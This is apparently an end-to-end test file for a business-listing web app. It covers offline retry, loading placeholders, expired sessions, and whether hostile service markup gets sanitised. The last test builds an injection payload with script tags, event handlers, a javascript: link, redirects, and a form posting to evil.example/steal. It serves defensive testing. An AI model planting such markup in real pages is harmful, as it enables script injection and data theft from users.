import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { createSession, deleteSession } from "../../service/kit/sessions";
import {
  firstBusiness,
  type Named,
  openDetails,
  openHomeAs,
  screenshot,
  searchFromHome,
  seededMember,
  seedSession,
  startApp,
  thumbFaults,
  type TestApp,
} from "../helpers/e2e";

describe("failures are told and can be retried", () => {
  let app: TestApp;
  let member: Named;
  let business: Named;

  beforeAll(async () => {
    app = await startApp();
    member = seededMember(app);
    business = firstBusiness(app);
  });
  afterAll(() => app.close());

  async function memberHome(): Promise<Page> {
    const page = await app.newPage();
    await openHomeAs(app, page, member);
    return page;
  }

  it("offline during a details load: the notice shows; back online, its tap brings the details", async () => {
    const page = await memberHome();
    await searchFromHome(page, business.name);
    const entry = page.locator(`#zv-bst-off-2 .BUSINESS_DTLS[data-id="${business.id}"]`);
    // Another business's details once, online: their code has come, so what fails below is the details
    // request itself (this business's were never seen, so no kept answer stands in for them).
    const other = app.service.db
      .prepare("SELECT id, name FROM businesses WHERE id <> ? LIMIT 1")
      .get(business.id) as Named;
    await openDetails(page, String(other.id));
    await page.getByRole("heading", { name: other.name }).waitFor();
    await page.locator("#footer .hom").click();
    await searchFromHome(page, business.name);
    await entry.waitFor();

    await page.context().setOffline(true);
    await entry.click();
    const notice = page.getByRole("button", { name: "No connection. Tap to retry." });
    await notice.waitFor();
    // The view keeps its indicator where the details would have been.
    expect(await page.locator("#home #load_spinner").count()).toBe(1);
    const box = await notice.boundingBox();
    const footer = await page.locator("#footer").boundingBox();
    expect(box && footer && box.y + box.height <= footer.y).toBe(true);
    expect(box && box.height >= 48 && box.width >= 300).toBe(true);
    await screenshot(page, "connection-offline-notice");
    expect(await thumbFaults(page)).toEqual([]);

    await page.context().setOffline(false);
    // Nothing is sent again without the tap.
    await page.waitForTimeout(300);
    expect(await page.locator("#home #load_spinner").count()).toBe(1);
    const details = page.waitForResponse((r) => r.url().endsWith("/appBp/businessDtlBp.php"));
    await notice.click();
    expect((await details).ok()).toBe(true);
    await page.getByRole("heading", { name: business.name }).waitFor();
    await notice.waitFor({ state: "hidden" });
    await screenshot(page, "connection-retried-details");
    expect.soft(await thumbFaults(page), "connection-retried-details").toEqual([]);
  });

  it("home's blocks hold placeholders of their final size while they load", async () => {
    const page = await app.newPage();
    // The answers must be held before home loads for the first time, so the cookie and the stored
    // values are set here by hand and the page is opened further down.
    await page
      .context()
      .addCookies([{ name: "zv_sid", value: createSession(app.service.db, "member", member.id).id, url: app.base }]);
    await seedSession(page, app.base, { LOGIN_ID: String(member.id), NAME: member.name, USER_ADDRESS: "" });
    const blocks = ["loadBannersBp", "loadTopCategory", "loadOfferBp", "loadWeServeBp", "loadWeServe2Bp"];
    // The promise's executor runs at once and replaces this empty function with the real resolver,
    // so release is ready when it is called below.
    let release: () => void = () => undefined;
    const held = new Promise<void>((r) => (release = r));
    // The five requests wait on the same promise. They reach the service together once release is
    // called, and until then the blocks have nothing but placeholders to show.
    for (const block of blocks)
      await page.route(`**/appBp/${block}.php`, async (route) => (await held, route.continue()));
    await page.goto(`${app.base}/home.html`);
    await page.locator("#home .search_input").waitFor();
    // Measures the blocks in a fixed order, so the two readings can be compared by index. A
    // missing block reads -1 and fails the minimum of 80.
    const heights = () =>
      page.evaluate(() =>
        ["bnr_list", "top_cat", "offers", "we_serve", "we_serve2"].map((id) =>
          Math.round(document.getElementById(id)?.getBoundingClientRect().height ?? -1),
        ),
      );
    const loading = await heights();
    // Done for the sake of the screenshot: if the pre-loader is still there after five seconds,
    // the error is swallowed and the test goes on.
    await page
      .locator("#pre-loader")
      .waitFor({ state: "hidden", timeout: 5000 })
      .catch(() => undefined);
    await screenshot(page, "home-placeholders");
    release();
    await page.locator("#we_serve2 li").first().waitFor();
    await page.locator("#offers li").first().waitFor();
    // Two of the blocks have been waited for by their entries; this pause lets the others settle
    // before the second measurement.
    await page.waitForTimeout(300);
    const loaded = await heights();
    expect(loading.every((h) => h >= 80)).toBe(true);
    // A block may change by 8 pixels either way: a placeholder of 120 that becomes 126 passes, one
    // that becomes 130 fails. More would make the page jump under the reader.
    loaded.forEach((h, i) => expect(Math.abs(h - (loading[i] as number))).toBeLessThanOrEqual(8));
  });

  it("a session ended on the service signs the member out at the next save, and the sign-in page says why", async () => {
    // Signs in through the form, so the session and the stored values that must vanish later are
    // the ones the app itself made.
    const page = await app.newPage();
    await page.goto(`${app.base}/index.html`);
    await page.locator("#phn").fill("9876543210");
    await page.locator("#pwd").fill("demo1234");
    await page.getByRole("button", { name: "Sign in" }).click();
    await page.waitForURL("**/home.html");
    await searchFromHome(page, business.name);
    await page.locator(`#zv-bst-off-2 .BUSINESS_DTLS[data-id="${business.id}"]`).click();
    await page.getByRole("heading", { name: business.name }).waitFor();

    // Signed out elsewhere (a password changed on another phone): the service forgets the session.
    const cookie = (await page.context().cookies()).find((c) => c.name === "zv_sid");
    expect(cookie).toBeDefined();
    // The browser keeps its cookie, and the id in it no longer names a session. The page cannot
    // know this until its next request, which is the save below.
    deleteSession(app.service.db, cookie?.value ?? "");

    await page.locator("#home .zv-dtl-actions .rvw_btn").click();
    await page.locator("#md-review.show").waitFor();
    await page.locator("#b_rate").getByRole("radio", { name: "4 stars" }).click();
    await page.locator("#rev").fill("Kind and quick, thank you.");
    await page.locator("#md-review .add_submit").click();
    await page.waitForURL("**/index.html");
    await page.getByText("Your session has ended. Please sign in again.").waitFor();
    // getItem gives null for a missing key, so both values must be removed, not just emptied.
    expect(await page.evaluate(() => [localStorage.getItem("LOGIN_ID"), localStorage.getItem("NAME")])).toEqual([
      null,
      null,
    ]);
    await screenshot(page, "session-ended-sign-in");
    expect.soft(await thumbFaults(page), "session-ended-sign-in").toEqual([]);
    // Said once: the page opened again is plain.
    await page.reload();
    await page.locator("#phn").waitFor();
    expect(await page.getByText("Your session has ended. Please sign in again.").count()).toBe(0);
  });

  it("hostile service markup neither moves the page nor runs, and its entries still work", async () => {
    const page = await memberHome();
    const ran: string[] = [];
    // Makes a function of the test callable from the page. A script, handler or link that ran
    // would leave its name in the list, which must stay empty.
    await page.exposeFunction("__zvRan", (what: string) => void ran.push(what));
    // The service's list answer, replaced by one carrying every kind of attack.
    await page.route("**/appBp/loadBusinessSP2.php", (route) =>
      route.fulfill({
        contentType: "text/html",
        body:
          '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
          '<base href="https://evil.example/">' +
          '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">' +
          '<script>window.__zvRan("script")</script>' +
          '<img src="/images/36.png" onload="window.__zvRan(\'onload\')" onerror="window.__zvRan(\'onerror\')">' +
          '<form action="https://evil.example/steal"><button id="steal">Go</button></form>' +
          '<a id="js" href="javascript:window.__zvRan(\'link\')">tap</a>' +
          `<div id="zv-bst-off-2"><a href="#" class="BUSINESS_DTLS" data-id="${business.id}">${business.name}</a></div>`,
      }),
    );
    await searchFromHome(page, "anything");
    const entry = page.locator(`#zv-bst-off-2 .BUSINESS_DTLS[data-id="${business.id}"]`);
    await entry.waitFor();
    // The link has to be there to be clicked; what must not survive is the effect of its address.
    await page.locator("#js").click();
    // The refresh asks for no delay and the image handlers fire on their own, so this gives them
    // time to show before the address and the list are checked.
    await page.waitForTimeout(1500);
    expect(new URL(page.url()).pathname).toBe("/home.html");
    expect(
      await page
        .locator("#home meta, #home base, #home iframe, #home object, #home embed, #home script, #steal")
        .count(),
    ).toBe(0);
    expect(ran).toEqual([]);
    // Opening the row shows that dealing with the markup around it did not cost the list its own
    // behaviour.
    await entry.click();
    await page.getByRole("heading", { name: business.name }).waitFor();
  });
});
